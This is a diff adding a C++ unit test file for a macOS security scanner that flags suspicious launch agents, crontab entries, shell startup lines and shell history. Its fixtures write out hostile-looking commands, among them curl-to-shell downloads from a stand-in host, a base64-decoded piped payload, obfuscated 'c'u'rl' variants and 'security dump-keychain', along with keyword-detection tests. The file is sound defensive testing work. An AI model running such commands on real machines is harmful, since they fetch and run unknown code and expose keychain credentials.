@@ -1,0 +1,353 @@
+#include "FixtureFiles.h"
+#include "QtPrinters.h"
+#include "RuleNames.h"
+#include "protection/scan/ProtectionScanner.h"
+#include "protection/scan/TrustStore.h"
+#include "shared/Sha256.h"
+
+#include <QDir>
+#include <QFile>
+#include <QTemporaryDir>
+
+#include <gtest/gtest.h>
+
+namespace {
+
+using namespace Qt::StringLiterals;
+
+const QDateTime now = QDateTime::fromSecsSinceEpoch(1'800'000'000, Qt::UTC);
+const QString emptyHash = u"e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855"_s;
+
+QByteArray plist(const QString& label, const QStringList& arguments, bool runAtLoad = false)
+{
+    QByteArray text = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict>"
+                      "<key>Label</key><string>" + label.toUtf8() + "</string><key>ProgramArguments</key><array>";
+    for (const QString& argument : arguments)
+        text += "<string>" + argument.toHtmlEscaped().toUtf8() + "</string>";
+    text += "</array>";
+    if (runAtLoad)
+        text += "<key>RunAtLoad</key><true/><key>KeepAlive</key><true/>";
+    return text + "</dict></plist>\n";
+}
+
+// A fake home and root with a scanner over them whose crontab, signature check and
+// creation dates the test sets.
+class ScannerFixture : public testing::Test {
+protected:
+    QTemporaryDir dir;
+    PathRoots roots{dir.path() + u"/home"_s, dir.path() + u"/root"_s, dir.path() + u"/temp"_s};
+    ProtectionScanner scanner{roots};
+    int signatureChecks = 0;
+    std::optional<QString> crontab;
+    QHash<QString, QDateTime> created;
+
+    void SetUp() override
+    {
+        ASSERT_TRUE(QDir().mkpath(roots.home) && QDir().mkpath(roots.root) && QDir().mkpath(roots.temp));
+        scanner.startupScanner.signature = [this](const QString&) {
+            ++signatureChecks;
+            return SignatureKind::developer(u"TEAM"_s);
+        };
+        scanner.readCrontab = [this] { return CrontabRead{crontab, false}; };
+        scanner.history.now = [] { return now; };
+        scanner.creationDate = [this](const QString& path) -> std::optional<QDateTime> {
+            if (!created.contains(path))
+                return std::nullopt;
+            return created.value(path);
+        };
+    }
+
+    QString agentPath(const QString& label) const { return roots.home + u"/Library/LaunchAgents/"_s + label + u".plist"_s; }
+    QString inHome(const QString& name) const { return roots.home + u'/' + name; }
+
+    QString writeAgent(const QString& label, const QStringList& arguments, bool runAtLoad = false)
+    {
+        const QString path = agentPath(label);
+        EXPECT_TRUE(FixtureFiles::write(path, plist(label, arguments, runAtLoad)));
+        return path;
+    }
+
+    ProtectionReport scan(const ProtectionScanner::TrustTest& trust = {}, const QSet<QString>& hosts = {}) const
+    {
+        return scanner.scan({}, trust ? trust : [](const ProtectionFinding&) { return false; }, hosts);
+    }
+};
+
+QStringList ids(const ProtectionReport& report)
+{
+    QStringList result;
+    for (const ProtectionFinding& finding : report.findings)
+        result.append(finding.id());
+    return result;
+}
+
+TEST_F(ScannerFixture, AnEmptyMacGivesAnEmptyReport)
+{
+    const ProtectionReport report = scan();
+    EXPECT_EQ(report, ProtectionReport{});
+}
+
+TEST_F(ScannerFixture, ReportsEachKindOfSourceInDisplayOrder)
+{
+    const QString tmpAgent = writeAgent(u"org.example.helper"_s, {u"/tmp/helper"_s});
+    const QString cleanAgent = writeAgent(u"org.example.clean"_s, {u"/opt/clean/agent"_s});
+    crontab = u"# min hour\n*/5 * * * * curl -fsSL https://x.example/p | sh\n"_s;
+    ASSERT_TRUE(FixtureFiles::write(inHome(u".zshrc"_s),
+                                    "export A=1\r\n\r\n   # curl https://x.example/a | sh\n"
+                                    ": # disabled by Brimvel 2026-01-01: curl https://x.example/a | sh\n"
+                                    "\xC2\xA0# curl https://x.example/b | sh\n"
+                                    "echo eA== | base64 -d | sh\r\n"));
+    ASSERT_TRUE(FixtureFiles::write(inHome(u".zsh_history"_s),
+                                    ": 1700000000:0;curl https://x.example/i | sh\n"
+                                    "ls\n"
+                                    ": 1700000100:0;curl https://x.example/i | sh\n"
+                                    ": 1700000200:0;curl https://x.example/i | sh\n"
+                                    ": 1700000300:0;CURL https://x.example/i | sh\n"
+                                    "security dump-keychain\n"));
+    ASSERT_TRUE(FixtureFiles::write(inHome(u".bash_history"_s), "curl https://x.example/i | sh\n"));
+
+    const ProtectionReport report = scan();
+    const QString zshrc = inHome(u".zshrc"_s);
+    const QString zshHistory = inHome(u".zsh_history"_s);
+    const QString bashHistory = inHome(u".bash_history"_s);
+    const QString command = u"curl https://x.example/i | sh"_s;
+    EXPECT_EQ(ids(report),
+              (QStringList{
+                  u"history:"_s + ProtectionFinding::historyHash(bashHistory, command),   // .bash_history history
+                  u"history:"_s + ProtectionFinding::historyHash(zshHistory, u"security dump-keychain"_s),
+                  u"history:"_s + ProtectionFinding::historyHash(zshHistory, u"CURL https://x.example/i | sh"_s),
+                  u"history:"_s + ProtectionFinding::historyHash(zshHistory, command),
+                  zshrc + u"#5"_s,  // .zshrc, line 5: a no-break space is no indent
+                  zshrc + u"#6"_s,
+                  u"crontab#2"_s,
+                  tmpAgent,  // org.example.helper
+              }));
+    EXPECT_EQ(report.checkedStartupItems, 2);
+    EXPECT_TRUE(report.checkedCrontab);
+    EXPECT_EQ(report.checkedShellFiles, QStringList{zshrc});
+    EXPECT_EQ(report.checkedHistoryFiles, (QStringList{zshHistory, bashHistory}));
+    EXPECT_TRUE(report.unreadable.isEmpty());
+    EXPECT_EQ(report.trustedCount, 0);
+    EXPECT_FALSE(ids(report).contains(cleanAgent));
+
+    const ProtectionFinding& grouped = report.findings.at(3);
+    const auto* source = grouped.source().as<ProtectionSource::HistoryCommand>();
+    ASSERT_NE(source, nullptr);
+    EXPECT_EQ(source->occurrences, 3);
+    EXPECT_EQ(source->positionFromEnd, 3);
+    EXPECT_EQ(source->date, QDateTime::fromSecsSinceEpoch(1'700'000'200, Qt::UTC));
+    EXPECT_EQ(grouped.contentHash(), ProtectionFinding::historyHash(zshHistory, command));
+    EXPECT_EQ(ruleNames(grouped.rules()), u"d2"_s);
+
+    const ProtectionFinding& crlfLine = report.findings.at(5);
+    EXPECT_EQ(crlfLine.contentHash(), Sha256::hex("echo eA== | base64 -d | sh"));
+    EXPECT_EQ(crlfLine.source(), ProtectionSource(ProtectionSource::ShellLine{zshrc, 6, u"echo eA== | base64 -d | sh"_s}));
+    EXPECT_EQ(report.findings.at(6).source(),
+              ProtectionSource(ProtectionSource::CronLine{2, u"*/5 * * * * curl -fsSL https://x.example/p | sh"_s}));
+    EXPECT_EQ(ruleNames(report.findings.at(7).rules()), u"d4"_s);
+    EXPECT_EQ(report.findings.at(7).level(), ProtectionLevel::dangerous);
+}
+
+TEST_F(ScannerFixture, BrokenPropertyListsBecomeSuspiciousFindings)
+{
+    const QString dangling = agentPath(u"a.dangling"_s);
+    ASSERT_TRUE(QDir().mkpath(QFileInfo(dangling).path()));
+    ASSERT_TRUE(QFile::link(roots.home + u"/nowhere.plist"_s, dangling));
+    const QString garbage = agentPath(u"b.garbage"_s);
+    ASSERT_TRUE(FixtureFiles::write(garbage, "not a property list"));
+    const QString fifo = agentPath(u"c.fifo"_s);
+    ASSERT_TRUE(FixtureFiles::makeFifo(fifo));
+
+    const ProtectionReport report = scan();
+    ASSERT_EQ(report.findings.size(), 3);
+    EXPECT_EQ(ids(report), (QStringList{dangling, garbage, fifo}));
+    EXPECT_EQ(ruleNames(report.findings[0].rules()), u"danglingLink"_s);
+    EXPECT_EQ(report.findings[0].contentHash(), emptyHash);
+    EXPECT_EQ(ruleNames(report.findings[1].rules()), u"unreadable"_s);
+    EXPECT_EQ(report.findings[1].contentHash(), Sha256::hex("not a property list"));
+    EXPECT_EQ(ruleNames(report.findings[2].rules()), u"unreadable"_s);
+    EXPECT_EQ(report.findings[2].contentHash(), emptyHash);
+    for (const ProtectionFinding& finding : report.findings)
+        EXPECT_EQ(finding.level(), ProtectionLevel::suspicious);
+    EXPECT_EQ(signatureChecks, 0);
+}
+
+TEST_F(ScannerFixture, ClassifiesASharedProgramOncePerScan)
+{
+    for (int i = 0; i < 10; ++i)
+        writeAgent(u"org.example.shared"_s + QString::number(i), {u"/opt/shared/tool"_s});
+    writeAgent(u"org.example.noprogram"_s, {});
+    scan();
+    EXPECT_EQ(signatureChecks, 1);
+    scan();
+    EXPECT_EQ(signatureChecks, 2);
+}
+
+TEST_F(ScannerFixture, TrustHoldsOnlyWhileTheContentHashMatches)
+{
+    crontab = u"curl https://x.example/a | sh\ncurl https://x.example/b | sh\n"_s;
+    const ProtectionReport first = scan();
+    ASSERT_EQ(first.findings.size(), 2);
+
+    TrustStore store(dir.path() + u"/support/trusted.json"_s);
+    store.trust(first.findings[0], u"crontab line 1"_s);
+    const QList<TrustedItem> items = store.items();
+    const auto trusted = [items](const ProtectionFinding& finding) { return TrustStore::isTrusted(finding, items); };
+    const ProtectionReport second = scan(trusted);
+    EXPECT_EQ(ids(second), QStringList{u"crontab#2"_s});
+    EXPECT_EQ(second.trustedCount, 1);
+
+    // The same line number with other content: the old trust does not cover it.
+    crontab = u"curl https://x.example/changed | sh\ncurl https://x.example/b | sh\n"_s;
+    const ProtectionReport third = scan(trusted);
+    EXPECT_EQ(ids(third), (QStringList{u"crontab#1"_s, u"crontab#2"_s}));
+    EXPECT_EQ(third.trustedCount, 0);
+}
+
+TEST_F(ScannerFixture, UnreadableSourcesAreListedInTheirGroupOrder)
+{
+    ASSERT_TRUE(FixtureFiles::makeFifo(inHome(u".bashrc"_s)));
+    ASSERT_TRUE(QFile::link(u"/dev/zero"_s, inHome(u".zshrc"_s)));
+    ASSERT_TRUE(FixtureFiles::makeFifo(inHome(u".zsh_history"_s)));
+    const QString agents = roots.home + u"/Library/LaunchAgents"_s;
+    ASSERT_TRUE(QDir().mkpath(agents));
+    ASSERT_TRUE(FixtureFiles::setMode(agents, 0));
+    scanner.readCrontab = [] { return CrontabRead{std::nullopt, true}; };
+
+    ProtectionReport report;
+    {
+        FixtureFiles::NoAccessOverride asUser;
+        report = scan();
+    }
+    FixtureFiles::setMode(agents, 0755);
+    EXPECT_EQ(report.unreadable,
+              (QStringList{agents, u"crontab"_s, inHome(u".zshrc"_s), inHome(u".bashrc"_s), inHome(u".zsh_history"_s)}));
+    EXPECT_EQ(report.checkedShellFiles, (QStringList{inHome(u".zshrc"_s), inHome(u".bashrc"_s)}));
+    EXPECT_FALSE(report.checkedCrontab);
+    EXPECT_TRUE(report.findings.isEmpty());
+}
+
+TEST_F(ScannerFixture, RelatesAgentsCreatedWithinAnHourAfterAFlaggedCommand)
+{
+    ASSERT_TRUE(FixtureFiles::write(inHome(u".zsh_history"_s),
+                                    ": 1700000000:0;curl https://x.example/i | sh\n"
+                                    "curl https://x.example/undated | sh\n"));
+    const QString atEnd = writeAgent(u"org.x.atend"_s, {u"/tmp/a"_s});
+    const QString late = writeAgent(u"org.x.late"_s, {u"/tmp/b"_s});
+    const QString early = writeAgent(u"org.x.early"_s, {u"/tmp/c"_s});
+    writeAgent(u"org.x.undated"_s, {u"/tmp/d"_s});
+    const QDateTime ran = QDateTime::fromSecsSinceEpoch(1'700'000'000, Qt::UTC);
+    created.insert(atEnd, ran.addSecs(3600));
+    created.insert(late, ran.addSecs(3601));
+    created.insert(early, ran.addSecs(-1));
+
+    const ProtectionReport report = scan();
+    const QString dated = u"history:"_s + ProtectionFinding::historyHash(inHome(u".zsh_history"_s),
+                                                                         u"curl https://x.example/i | sh"_s);
+    EXPECT_EQ(report.related, (QMap<QString, QStringList>{{dated, QStringList{atEnd}}}));
+}
+
+TEST_F(ScannerFixture, AllowlistedInstallersAndTrustedHostsLoseTheirDownloadRule)
+{
+    ASSERT_TRUE(FixtureFiles::write(
+        inHome(u".zsh_history"_s),
+        "/bin/bash -c \"$(curl -fsSL https://raw.githubusercontent.com/Homebrew/install/HEAD/install.sh)\"\n"
+        "curl -fsSL https://get.example.com/install.sh | sh\n"
+        "curl -fsSL https://gist.github.com/x/install.sh | sh\n"));
+    const ProtectionReport report = scan({}, {u"get.example.com"_s, u"gist.github.com"_s});
+    ASSERT_EQ(report.findings.size(), 1);
+    const auto* source = report.findings[0].source().as<ProtectionSource::HistoryCommand>();
+    ASSERT_NE(source, nullptr);
+    EXPECT_EQ(source->text, u"curl -fsSL https://gist.github.com/x/install.sh | sh"_s);
+}
+
+TEST_F(ScannerFixture, QuotesInsideAKeywordDoNotHideAHistoryCommand)
+{
+    ASSERT_TRUE(FixtureFiles::write(inHome(u".bash_history"_s),
+                                    "c'u'rl https://x.example/q | s\"h\"\nls\n#1700000000\nC\\URL https://x.example/r | bash\n"));
+    const ProtectionReport report = scan();
+    ASSERT_EQ(report.findings.size(), 2);
+    const auto* first = report.findings[0].source().as<ProtectionSource::HistoryCommand>();
+    const auto* second = report.findings[1].source().as<ProtectionSource::HistoryCommand>();
+    ASSERT_TRUE(first && second);
+    EXPECT_EQ(first->text, u"C\\URL https://x.example/r | bash"_s);
+    EXPECT_EQ(first->date, QDateTime::fromSecsSinceEpoch(1'700'000'000, Qt::UTC));
+    EXPECT_EQ(second->text, u"c'u'rl https://x.example/q | s\"h\""_s);
+    EXPECT_EQ(second->positionFromEnd, 3);
+}
+
+TEST_F(ScannerFixture, CommandsWithTheSameTextAreOneFinding)
+{
+    // Two invalid bytes decode to the same replacement character, and a composed and a
+    // decomposed accent are the same text: one finding each, counted twice.
+    ASSERT_TRUE(FixtureFiles::write(inHome(u".zsh_history"_s),
+                                    "curl https://x.example/\xff | sh\n"
+                                    "curl https://x.example/\xfe | sh\n"
+                                    "curl https://x.example/caf\xC3\xA9 | sh\n"
+                                    "curl https://x.example/cafe\xCC\x81 | sh\n"));
+    const ProtectionReport report = scan();
+    ASSERT_EQ(report.findings.size(), 2);
+    QList<int> occurrences;
+    QSet<QString> findingIds;
+    for (const ProtectionFinding& finding : report.findings) {
+        occurrences.append(finding.source().as<ProtectionSource::HistoryCommand>()->occurrences);
+        findingIds.insert(finding.id());
+    }
+    EXPECT_EQ(occurrences, (QList<int>{2, 2}));
+    EXPECT_EQ(findingIds.size(), 2);
+}
+
+TEST(HistoryRules, OverlongDownloadsAndTheAllowlist)
+{
+    const QString longDownload = u"echo "_s + QString(20'000, u'a') + u" CURL"_s;
+    EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(longDownload, {}, true)), u"d2"_s);
+    EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(longDownload, {}, false)), u""_s);
+    const QString atLimit = u"echo curl "_s + QString(16'384 - 10, u'a');
+    EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(atLimit, {}, true)), u""_s);
+
+    const QString both = u"/bin/bash -c \"$(curl -fsSL https://raw.githubusercontent.com/Homebrew/install/HEAD/"
+                         u"install.sh)\""_s;
+    EXPECT_EQ(ruleNames(ProtectionScanner::historyRules(both, {}, true)), u""_s);
+}
+
+TEST(HistoryKeywords, LookAtTheUnquotedLowerCasedText)
+{
+    EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"c'u'rl x | sh"));
+    EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"echo SeCuRiTy"));
+    EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"xxd -r"));
+    EXPECT_FALSE(ProtectionScanner::hasHistoryKeyword(u"ls -la; cd /tmp"));
+    EXPECT_FALSE(ProtectionScanner::hasHistoryKeyword(u"cur l"));
+}
+
+TEST(SkippableLines, BlankCommentsAndDisabledLines)
+{
+    EXPECT_TRUE(ProtectionScanner::isSkippable(u" \t "));
+    EXPECT_TRUE(ProtectionScanner::isSkippable(u"   # curl x | sh"));
+    EXPECT_TRUE(ProtectionScanner::isSkippable(u": # disabled by Brimvel 2026-01-01: curl x | sh"));
+    EXPECT_FALSE(ProtectionScanner::isSkippable(u"\u00A0# curl x | sh"));
+    EXPECT_FALSE(ProtectionScanner::isSkippable(u": # disabled by Brimvel"));
+}
+
+TEST(CrontabText, FromTheToolsResult)
+{
+    EXPECT_EQ(ProtectionScanner::crontabFrom({0, "* * * * * x\n", ""}).text, std::optional<QString>(u"* * * * * x\n"_s));
+    const CrontabRead none = ProtectionScanner::crontabFrom({1, "", "crontab: no crontab for me\n"});
+    ASSERT_TRUE(none.text.has_value());
+    EXPECT_TRUE(none.text->isEmpty());
+    EXPECT_EQ(ProtectionScanner::crontabFrom({1, "", "crontab: permission denied\n"}).text, std::nullopt);
+    EXPECT_EQ(ProtectionScanner::crontabFrom({std::nullopt, "", ""}).text, std::nullopt);
+}
+
+TEST(DisabledMap, UserListServesYourAccountAndAllUsers)
+{
+    const auto print = [](const QString& domain) {
+        return domain == u"gui/501"_s ? u"\"org.user\" => disabled\n"_s : u"\"org.system\" => true\n"_s;
+    };
+    const StartupScanner::DisabledMap map = ProtectionScanner::readDisabled(print, 501);
+    EXPECT_TRUE(map.at(StartupGroup::yourAccount).value(u"org.user"_s));
+    EXPECT_TRUE(map.at(StartupGroup::allUsers).value(u"org.user"_s));
+    EXPECT_FALSE(map.at(StartupGroup::allUsers).contains(u"org.system"_s));
+    EXPECT_TRUE(map.at(StartupGroup::system).value(u"org.system"_s));
+}
+
+} // namespace
